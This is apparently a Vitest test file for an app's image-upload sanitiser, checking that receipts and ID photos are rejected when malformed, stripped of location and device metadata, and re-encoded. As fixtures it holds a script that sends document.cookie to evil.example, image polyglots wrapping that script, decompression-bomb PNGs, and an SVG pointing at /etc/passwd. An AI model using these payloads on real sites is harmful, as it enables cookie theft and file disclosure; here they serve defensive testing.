import { randomBytes } from 'node:crypto';
import { crc32 } from 'node:zlib';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { encodePng } from '../src/admin/seed/png.js';
import { NOT_AN_IMAGE, reencodeImage, TOO_MANY_PIXELS, UNREADABLE_HEIC } from '../src/domain/uploads.js';
import type { FileKind } from '../src/domain/file-store.js';
import { bearer, startServer, type TestServer } from './helpers.js';
import { readStored, storedNames } from './stored-files.js';
import { JPEG, makeUser, multipart } from './funding-helpers.js';

let s: TestServer;
let method: string;

beforeAll(async () => {
  s = await startServer();
  method = String((await s.db.selectFrom('payment_methods').select('id').where('name', '=', 'مكتب الحوالات - دمشق').executeTakeFirstOrThrow()).id);
});
afterAll(() => s.close());

const SCRIPT = Buffer.from('<script>fetch("https://evil.example/?c="+document.cookie)</script>');
const u32 = (n: number) => {
  const b = Buffer.alloc(4);
  b.writeUInt32BE(n);
  return b;
};

/** A 1×1 PNG whose header declares `width` × `height`: a few bytes that would decode into gigabytes. */
function pngDeclaring(width: number, height: number): Buffer {
  const png = Buffer.from(encodePng(1, 1, new Uint8Array([9, 9, 9, 255])));
  png.writeUInt32BE(width, 16);
  png.writeUInt32BE(height, 20);
  png.writeUInt32BE(crc32(png.subarray(12, 29)), 29);
  return png;
}

const solid = (width: number, height: number) => sharp({ create: { width, height, channels: 3, background: '#3c7a9e' } });

/** A phone photo as it leaves the camera: taken sideways (orientation 6), with location, device, XMP and a wide-gamut profile. */
const phonePhoto = await solid(40, 20)
  .withExif({
    IFD0: { Make: 'PhoneMaker', Model: 'Pocket X1' },
    IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '33/1 30/1 1234/100', GPSLongitudeRef: 'E', GPSLongitude: '36/1 17/1 5678/100' },
  })
  .withMetadata({ orientation: 6 })
  .withIccProfile('p3')
  .withXmp('<x:xmpmeta xmlns:x="adobe:ns:meta/"><rdf:RDF xmlns:rdf="http://www.w3.org/1999/02/22-rdf-syntax-ns#"><rdf:Description xmlns:xmp="http://ns.adobe.com/xap/1.0/" xmp:CreatorTool="PhoneMaker Camera"/></rdf:RDF></x:xmpmeta>')
  .jpeg()
  .toBuffer();

// Noise leaves most of a JPEG in its picture data, so a cut there is a cut through the pixels.
const noisy = await sharp(randomBytes(64 * 64 * 3), { raw: { width: 64, height: 64, channels: 3 } }).jpeg().toBuffer();

const sendReceipt = async (data: Buffer, declared = 'image/jpeg') => {
  const u = await makeUser(s.db, { code: 'SYP' });
  const body = multipart({ method_id: method, amount: '50000', transaction_id: '', secret_code: '' }, [{ name: 'img_base64', filename: 'receipt_1.jpg', type: declared, data }]);
  const res = await s.app.inject({ method: 'POST', url: '/api/deposit/process', headers: { ...bearer(u.token), ...body.headers }, payload: body.payload });
  const saved = await s.db.selectFrom('deposits').select(['receipt_file', 'receipt_bytes']).where('user_id', '=', u.id).execute();
  return { res, saved };
};

const sendIdentity = async (front: Buffer) => {
  const u = await makeUser(s.db);
  const body = multipart({ full_name: 'ليلى سمير حداد', national_id: '01020304050', phone: '0933765432' }, [
    { name: 'id_front_image', filename: 'front.jpg', data: front },
    { name: 'id_back_image', filename: 'back.jpg', data: JPEG },
    { name: 'selfie_with_id_image', filename: 'selfie.jpg', data: JPEG },
  ]);
  const res = await s.app.inject({ method: 'POST', url: '/api/identity-verification', headers: { ...bearer(u.token), ...body.headers }, payload: body.payload });
  const saved = await s.db.selectFrom('identity_requests').select('front_file').where('user_id', '=', u.id).execute();
  return { res, saved };
};

const ROUTES = [
  { route: 'a deposit receipt', kind: 'receipts', send: sendReceipt },
  { route: 'an identity photo', kind: 'identity', send: sendIdentity },
] as const;

const stored = async (kind: FileKind) => (await storedNames(s.settings, kind)).length;
const storedFile = (kind: FileKind, name: string) => readStored(s.app.ctx.files, kind, name);

describe.each(ROUTES)('$route', ({ kind, send }) => {
  it.each([
    { name: 'a JPEG header followed by a script', data: Buffer.concat([Buffer.from('ffd8ffe000104a4649460001', 'hex'), SCRIPT]), status: 415, message: NOT_AN_IMAGE },
    { name: 'a PNG header followed by a script', data: Buffer.concat([Buffer.from('89504e470d0a1a0a0000000d', 'hex'), SCRIPT]), status: 415, message: NOT_AN_IMAGE },
    { name: 'a JPEG cut off in its pixels', data: noisy.subarray(0, Math.floor(noisy.length * 0.75)), status: 415, message: NOT_AN_IMAGE },
    { name: 'a HEIC box around a script', data: Buffer.concat([u32(24), Buffer.from('ftypheic'), u32(0), Buffer.from('mif1heic'), SCRIPT]), status: 415, message: UNREADABLE_HEIC },
    { name: 'a small PNG declaring 100000 × 100000 pixels', data: pngDeclaring(100_000, 100_000), status: 413, message: TOO_MANY_PIXELS },
    { name: 'a small PNG declaring 8000 × 7000 pixels, just over the limit', data: pngDeclaring(8_000, 7_000), status: 413, message: TOO_MANY_PIXELS },
  ])('refuses $name and stores nothing', async ({ data, status, message }) => {
    const before = await stored(kind);
    const { res, saved } = await send(data);
    expect(res.statusCode).toBe(status);
    expect(res.json()).toEqual({ status: 'failure', message });
    expect(saved).toEqual([]);
    expect(await stored(kind)).toBe(before);
  });

  it('stores the photo upright, without location, device, XMP or colour profile', async () => {
    const before = await sharp(phonePhoto).metadata();
    expect(before).toMatchObject({ width: 40, height: 20, orientation: 6 });
    expect(before.exif?.includes('PhoneMaker')).toBe(true);
    // the GPS sub-directory pointer (tag 0x8825) is there to be removed
    expect(before.exif?.includes(Buffer.from([0x88, 0x25])) || before.exif?.includes(Buffer.from([0x25, 0x88]))).toBe(true);
    expect(before.icc).toBeDefined();
    expect(before.xmp).toBeDefined();

    const { res, saved } = await send(phonePhoto);
    expect(res.json()).toMatchObject({ status: 'success' });
    const name = 'receipt_file' in saved[0]! ? saved[0].receipt_file : saved[0]!.front_file;
    const file = await storedFile(kind, name!);
    const after = await sharp(file).metadata();
    expect(after).toMatchObject({ format: 'jpeg', width: 20, height: 40 });
    expect(after.orientation).toBeUndefined();
    expect(after.exif).toBeUndefined();
    expect(after.icc).toBeUndefined();
    expect(after.xmp).toBeUndefined();
    expect(file.includes('PhoneMaker')).toBe(false);
  });

  it('keeps the picture and drops what follows it', async () => {
    const photo = await solid(30, 30).png().toBuffer();
    const { res, saved } = await send(Buffer.concat([photo, SCRIPT]));
    expect(res.json()).toMatchObject({ status: 'success' });
    const name = 'receipt_file' in saved[0]! ? saved[0].receipt_file : saved[0]!.front_file;
    const file = await storedFile(kind, name!);
    expect(file.includes('<script')).toBe(false);
    expect(await sharp(file).metadata()).toMatchObject({ format: 'png', width: 30, height: 30 });
  });

  it.each([
    { name: 'a wide JPEG', photo: () => solid(6000, 4000).jpeg().toBuffer(), size: { format: 'jpeg', width: 4096, height: 2731 } },
    { name: 'a tall PNG', photo: () => solid(300, 5000).png().toBuffer(), size: { format: 'png', width: 246, height: 4096 } },
    { name: 'a photo at the limit', photo: () => solid(4096, 1000).jpeg().toBuffer(), size: { format: 'jpeg', width: 4096, height: 1000 } },
  ])('scales $name down to 4096 pixels on its longest side', async ({ photo, size }) => {
    const { res, saved } = await send(await photo());
    expect(res.json()).toMatchObject({ status: 'success' });
    const name = 'receipt_file' in saved[0]! ? saved[0].receipt_file : saved[0]!.front_file;
    expect(await sharp(await storedFile(kind, name!)).metadata()).toMatchObject(size);
  });
});

describe('the receipt route', () => {
  it.each([
    { name: 'a PNG, declared as JPEG', photo: () => solid(12, 8).png().toBuffer(), type: 'image/png', format: 'png', red: 0x3c },
    { name: 'a JPEG', photo: () => solid(12, 8).jpeg().toBuffer(), type: 'image/jpeg', format: 'jpeg', red: 0x3c },
    // JPEG has no transparency: a see-through WebP comes out white, not black
    { name: 'a see-through WebP', photo: () => sharp({ create: { width: 12, height: 8, channels: 4, background: { r: 0, g: 0, b: 0, alpha: 0 } } }).webp().toBuffer(), type: 'image/jpeg', format: 'jpeg', red: 255 },
  ])('serves $name as the re-encoded file, typed as stored', async ({ photo, type, format, red }) => {
    const { res, saved } = await sendReceipt(await photo());
    expect(res.json()).toMatchObject({ status: 'success' });
    const served = await s.app.inject({ method: 'GET', url: new URL(res.json<{ data: { img_url: string } }>().data.img_url).pathname });
    expect(served.statusCode).toBe(200);
    expect(served.headers['content-type']).toBe(type);
    expect(served.rawPayload.equals(await storedFile('receipts', saved[0]!.receipt_file!))).toBe(true);
    // the day's receipt budget counts what is kept
    expect(saved[0]!.receipt_bytes).toBe(served.rawPayload.length);
    expect(await sharp(served.rawPayload).metadata()).toMatchObject({ format, width: 12, height: 8 });
    expect(Math.abs((await sharp(served.rawPayload).stats()).channels[0]!.mean - red)).toBeLessThan(3);
  });
});

describe('decoding', () => {
  it('refuses bytes the image library would read as another type than they were taken for', async () => {
    const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><image href="file:///etc/passwd"/></svg>');
    expect((await sharp(svg).metadata()).format).toBe('svg');
    await expect(reencodeImage(svg, { mime: 'image/png' })).rejects.toMatchObject({ message: NOT_AN_IMAGE, statusCode: 415 });
  });
});
